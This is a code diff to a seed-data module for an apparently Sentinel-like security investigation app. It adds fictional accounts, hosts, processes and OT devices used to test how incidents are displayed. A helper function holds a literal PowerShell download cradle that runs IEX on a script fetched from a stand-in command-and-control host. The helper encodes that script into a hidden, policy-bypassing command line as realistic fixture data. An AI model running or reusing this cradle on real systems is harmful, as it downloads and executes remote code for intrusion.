@@ -14,10 +14,11 @@ export interface EntitySeed {
 const json = (value: unknown) => JSON.stringify(value);
 
 export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string): EntitySeed[] {
-  const account = (key: string, name: string, display: string, upn: string, dept: string, title: string, manager: string): EntitySeed => ({
+  const account = (key: string, name: string, display: string, upn: string, dept: string, title: string, manager: string, hostKey?: string): EntitySeed => ({
     key,
     kind: 'Account',
     properties: {
+      ...(hostKey ? { hostEntityId: hostKey } : {}),
       accountName: name,
       displayName: display,
       friendlyName: name,
@@ -95,7 +96,7 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
   });
 
   return [
-    account('acc-jdoe', 'jdoe', 'Jamie Doe', 'jamie.doe@contoso.example', 'Finance', 'Accountant', 'Dana O\'Brien'),
+    account('acc-jdoe', 'jdoe', 'Jamie Doe', 'jamie.doe@contoso.example', 'Finance', 'Accountant', 'Dana O\'Brien', 'host-fin'),
     account('acc-svc', 'svc-backup', 'Backup Service', 'svc-backup@contoso.example', 'IT Operations', 'Service account', 'Sam Rivera'),
     account('acc-admin', 'adm-kpatel', 'Kiran Patel (Admin)', 'adm-kpatel@contoso.example', 'IT', 'Domain administrator', 'Jordan Lee'),
     account('acc-ceo', 'mbrandt', 'Morgan Brandt', 'morgan.brandt@contoso.example', 'Executive', 'Chief Executive Officer', ''),
@@ -107,6 +108,8 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
     host('host-fin', 'fin-wks-042', 'Windows', '10.0.19045', '10.20.4.42', ['jdoe', 'adm-kpatel'], 'High'),
     host('host-dc', 'dc01', 'Windows', 'Server 2022', '10.0.0.10', ['adm-kpatel'], 'Medium'),
     host('host-web', 'web-prod-03', 'Linux', 'Ubuntu 22.04', '10.30.1.3', ['www-data'], 'Low'),
+    // A remote desktop farm: hundreds of signed-in users in one entity.
+    host('host-rds', 'rds-farm-01', 'Windows', 'Server 2019', '10.20.9.11', Array.from({ length: 500 }, (_, i) => `rds-user-${String(i + 1).padStart(3, '0')}`), 'Medium'),
     {
       key: 'host-bare',
       kind: 'Host',
@@ -163,6 +166,19 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
         commandLine: 'powershell.exe -NoProfile -ExecutionPolicy Bypass -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIAA=',
         creationTimeUtc: ago(190),
         elevationToken: 'Full',
+        hostEntityId: 'host-fin',
+      },
+    },
+    {
+      key: 'proc-2',
+      kind: 'Process',
+      properties: {
+        processId: '9044',
+        friendlyName: 'powershell.exe',
+        // An encoded script as attackers send it: one word of about 5000 characters.
+        commandLine: `powershell.exe -NoP -NonI -W Hidden -Exec Bypass -EncodedCommand ${encodedScript(4930)}`,
+        creationTimeUtc: ago(185),
+        elevationToken: 'Limited',
         hostEntityId: 'host-fin',
       },
     },
@@ -230,13 +246,13 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
         clusterSourceType: 'Similarity',
         clusterQueryStartTime: ago(60 * 24 * 3),
         clusterQueryEndTime: ago(60),
-        countByDeliveryStatus: { deliveryStatus: 'Delivered: 9, Blocked: 3' },
+        countByDeliveryStatus: { deliveryStatus: 9 },
         countByThreatType: { Phish: 9, Malware: 3 },
         countByProtectionStatus: { NotProtected: 9, Blocked: 3 },
         mailCount: 12,
         query: 'EmailEvents\n| where Subject has "Invoice 8812"\n| summarize count() by DeliveryAction',
         queryTime: ago(55),
-        threats: json(['Phish', 'Malware']),
+        threats: ['Phish', 'Malware'],
         source: 'Office 365 ATP',
         isVolumeAnomaly: false,
         additionalData: {
@@ -337,9 +353,35 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
         source: 'Microsoft Defender for IoT',
         site: 'Plant 2',
         zone: 'Assembly',
-        owners: json(['ot-team@contoso.example', 'plant2-ops@contoso.example']),
+        owners: ['ot-team@contoso.example', 'plant2-ops@contoso.example'],
         protocols: ['Modbus', 'S7', 'HTTP'],
         additionalData: { lastActivity: ago(12), Firmware: '4.2.1', alertCount: '2', 'Network scanner': 'false' },
+      },
+    },
+    {
+      key: 'iot-2',
+      kind: 'IoTDevice',
+      properties: {
+        friendlyName: 'ENG-WS-07',
+        deviceId: 'eng-ws-07',
+        deviceName: 'ENG-WS-07',
+        deviceType: 'Engineering Station',
+        deviceSubType: 'Workstation',
+        importance: 'High',
+        isAuthorized: false,
+        isProgramming: true,
+        isScanner: true,
+        macAddress: '00:1B:1B:4C:2A:7E',
+        vendor: 'Contoso Systems',
+        operatingSystem: 'Windows 10 IoT Enterprise',
+        purdueLayer: 'SupervisoryControl',
+        sensor: 'ot-sensor-plant2',
+        source: 'Microsoft Defender for IoT',
+        site: 'Plant 2',
+        zone: 'Engineering',
+        owners: ['ot-team@contoso.example'],
+        protocols: ['S7', 'RDP'],
+        additionalData: { 'Programming events': '14', lastActivity: ago(9) },
       },
     },
     {
@@ -361,6 +403,21 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
       },
     },
   ];
+}
+
+/** A kind of entity that Sentinel has and the app's field catalogue does not: a network adapter. */
+export function outsideCatalogueSeed(): EntitySeed {
+  return {
+    key: 'nic-1',
+    kind: 'Nic',
+    properties: { friendlyName: 'Ethernet0 (fin-wks-042)', macAddress: '00:15:5D:01:42:42', vlans: ['120'] },
+  };
+}
+
+/** Base64 of a UTF-16 PowerShell script, `length` characters long, the same every run. */
+function encodedScript(length: number): string {
+  const script = "$c=New-Object Net.WebClient;$c.Headers.Add('User-Agent','Mozilla/5.0');IEX $c.DownloadString('http://c2.tailspin-updates.net/stage2.ps1');";
+  return Buffer.from(script.repeat(Math.ceil(length / script.length)), 'utf16le').toString('base64').slice(0, length);
 }
 
 /** Stable GUID-looking text derived from a key, so linked members agree across runs. */
